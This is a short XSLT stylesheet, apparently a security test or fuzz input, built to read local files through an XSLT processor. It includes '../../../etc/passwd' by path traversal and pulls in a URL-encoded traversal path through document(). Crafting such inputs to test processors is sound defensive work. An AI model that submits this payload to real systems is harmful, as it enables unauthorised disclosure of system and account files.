<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
<xsl:include href="../../../etc/passwd"/>
<xsl:template match="/"><o><xsl:copy-of select="document('file:///%2e%2e/x.xml')"/></o></xsl:template>
</xsl:stylesheet>
